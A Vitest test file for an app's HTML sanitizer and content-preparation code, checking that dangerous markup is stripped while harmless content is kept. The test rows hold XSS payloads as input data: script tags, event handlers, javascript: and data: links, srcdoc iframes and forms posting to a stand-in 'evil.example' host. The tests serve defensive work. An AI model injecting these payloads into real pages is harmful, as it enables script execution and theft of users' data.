// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { prepareContent } from './HtmlContent';
import {
  IFRAME_SANDBOX,
  SAME_ORIGIN_IFRAME_SANDBOX,
  sanitizeHtml,
  sanitizeHtmlDocument,
  sharesAppOrigin,
} from './sanitize';
import { responsveHTML } from './text';

/** Everything in the sanitized tree that could run code or leave the app. */
function executableParts(fragment: DocumentFragment): string[] {
  // Findings are collected as labels instead of a boolean, so a failing comparison with the empty
  // list names each offending element and attribute.
  const found: string[] = [];
  for (const el of Array.from(fragment.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase();
    if (['script', 'object', 'embed', 'base', 'meta', 'link', 'frame'].includes(tag)) found.push(`<${tag}>`);
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      // Whitespace and case are removed first, so that " JaVaScRiPt:alert(1)" is compared as
      // "javascript:alert(1)" and cannot slip past the scheme tests below.
      const value = attr.value.replace(/\s+/g, '').toLowerCase();
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (name === 'srcdoc') found.push(`${tag}[srcdoc]`);
      if (/^(javascript|vbscript):/.test(value)) found.push(`${tag}[${name}=${value}]`);
      // The one permitted data: value is an image in the `src` of an `<img>`, the same exception
      // `isAllowedUri` makes. The same value in a link's href is reported.
      if (value.startsWith('data:') && !(tag === 'img' && name === 'src' && value.startsWith('data:image/'))) {
        found.push(`${tag}[${name}=data:]`);
      }
      if (['action', 'formaction', 'formtarget'].includes(name)) found.push(`${tag}[${name}]`);
    }
    if (tag === 'iframe') {
      const src = el.getAttribute('src') ?? '';
      const sandbox = el.getAttribute('sandbox');
      const expected = sharesAppOrigin(src) ? SAME_ORIGIN_IFRAME_SANDBOX : IFRAME_SANDBOX;
      if (sandbox !== expected) found.push(`iframe sandbox "${sandbox}"`);
      // The page's own origin may be plain http under the test environment, so a source that
      // shares the app's origin is accepted without https.
      if (!src.startsWith('https://') && !sharesAppOrigin(src)) found.push('iframe not https');
    }
  }
  return found;
}

describe('sanitizeHtmlDocument', () => {
  // `html` is the input and `kept` a piece of markup that has to survive. The second half guards
  // against a sanitizer that passes by throwing away the harmless content around the harmful part.
  it.each([
    { name: 'script element', html: '<p>a</p><script>window.pwned=1</script>', kept: '<p>a</p>' },
    { name: 'event handler on an image', html: '<img src="https://x/a.png" onerror="window.pwned=1">', kept: 'src="https://x/a.png"' },
    { name: 'javascript: link', html: '<a href="javascript:window.pwned=1">tap</a>', kept: '>tap</a>' },
    { name: 'javascript: link with spaces and case', html: '<a href=" JaVaScRiPt:alert(1)">tap</a>', kept: '>tap</a>' },
    { name: 'data: link', html: '<a href="data:text/html,<script>alert(1)</script>">tap</a>', kept: '>tap</a>' },
    { name: 'srcdoc iframe', html: '<iframe src="https://v.example/e" srcdoc="<script>parent.pwned=1</script>"></iframe>', kept: 'https://v.example/e' },
    { name: 'plain http iframe', html: '<p>v</p><iframe src="http://v.example/e"></iframe>', kept: '<p>v</p>' },
    { name: 'javascript: iframe', html: '<iframe src="javascript:parent.pwned=1"></iframe>', kept: '' },
    { name: 'svg with script and handler', html: '<svg><script>window.pwned=1</script><circle onload="window.pwned=1" r="4"/></svg>', kept: '<circle' },
    { name: 'svg link to javascript', html: '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', kept: '<text>x</text>' },
    { name: 'form posting away', html: '<form action="javascript:alert(1)"><button formaction="javascript:alert(1)">go</button></form>', kept: 'go' },
    { name: 'form posting to another site', html: '<form action="https://evil.example/steal" method="post" target="_top"><input name="q"><button formaction="https://evil.example/b" formtarget="_top">go</button></form>', kept: '<input name="q">' },
    { name: 'image map area to javascript', html: '<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:alert(1)"></map>', kept: '<area' },
    { name: 'image map area to a site stays a link', html: '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://site.example/"></map>', kept: 'href="https://site.example/"' },
    { name: 'svg link with href', html: '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>', kept: '<text>x</text>' },
    { name: 'frame of the app itself on Android', html: '<iframe src="https://localhost/index.html"></iframe>', kept: `sandbox="${SAME_ORIGIN_IFRAME_SANDBOX}"` },
    { name: 'frame of the page\'s own origin', html: `<iframe src="${window.location.origin}/x"></iframe>`, kept: `sandbox="${SAME_ORIGIN_IFRAME_SANDBOX}"` },
    { name: 'meta refresh and base', html: '<meta http-equiv="refresh" content="0;url=https://evil"><base href="https://evil/"><p>x</p>', kept: '<p>x</p>' },
    { name: 'object and embed', html: '<object data="https://evil/x.swf"></object><embed src="https://evil/x"><p>x</p>', kept: '<p>x</p>' },
    { name: 'inline image stays', html: '<img src="data:image/png;base64,iVBORw0KGgo=">', kept: 'data:image/png' },
    { name: 'data: document in an image is dropped', html: '<img src="data:text/html;base64,PHNjcmlwdD4=">', kept: '<img' },
  ])('$name', ({ html, kept }) => {
    // The rows share one purifier, which `getPurifier` creates on first use and keeps together
    // with its hooks, so no row may depend on being the first to run.
    const fragment = sanitizeHtmlDocument(html);
    // This has to come before the fragment is appended to the wrapper: appending moves its
    // children out, and the check would then find an empty fragment and pass for any input.
    expect(executableParts(fragment)).toEqual([]);
    const wrapper = document.createElement('div');
    wrapper.appendChild(fragment);
    expect(wrapper.innerHTML).toContain(kept);
  });

  it('sandboxes an https video frame and keeps its size', () => {
    // The size must survive sanitizing because `makeResponsive` later reads the width and height
    // attributes to work out the player's proportions.
    const out = sanitizeHtml('<iframe width="560" height="315" src="https://video.example/embed/1" allowfullscreen></iframe>');
    expect(out).toContain(`sandbox="${IFRAME_SANDBOX}"`);
    expect(out).toContain('width="560"');
    expect(out).toContain('allowfullscreen');
  });

  it('keeps the page style sheet of a wrapped post, and the post', () => {
    // `FORCE_BODY` is what this relies on: without it the parser would move the style element into
    // the head, and the returned body content would lack it.
    const out = sanitizeHtml(responsveHTML('<p>body</p>'));
    expect(out).toContain('<style');
    expect(out).toContain('width: 100% !important');
    expect(out).toContain('<p>body</p>');
  });
});

describe('prepareContent', () => {
  it('wraps tables in a sideways scroller and fits fixed-size players to the width', () => {
    const fragment = prepareContent(
      '<table><tr><td>1</td></tr></table><iframe width="560" height="315" src="https://v.example/e"></iframe><iframe width="80%" height="650" src="https://p.example/"></iframe>',
    );
    // The child combinator requires the table to sit directly inside the scroller, which shows
    // that it was moved into the wrapper and not left beside it.
    expect(fragment.querySelector('.kv-table-scroll > table')).not.toBeNull();
    // `querySelectorAll` returns document order, so the fixed-size 560x315 frame comes first and
    // the one sized in percent second.
    const [player, page] = Array.from(fragment.querySelectorAll('iframe'));
    expect(player.style.width).toBe('100%');
    // `pixels` reads "560" and "315" as numbers, and the ratio is written from them, so the height
    // follows whatever width the phone gives.
    expect(player.style.aspectRatio).toBe('560 / 315');
    // "80%" does not match the pixel pattern, so `makeResponsive` returns before it sets any
    // style, even though the height of 650 is a valid pixel size.
    expect(page.style.width).toBe('');
  });
});
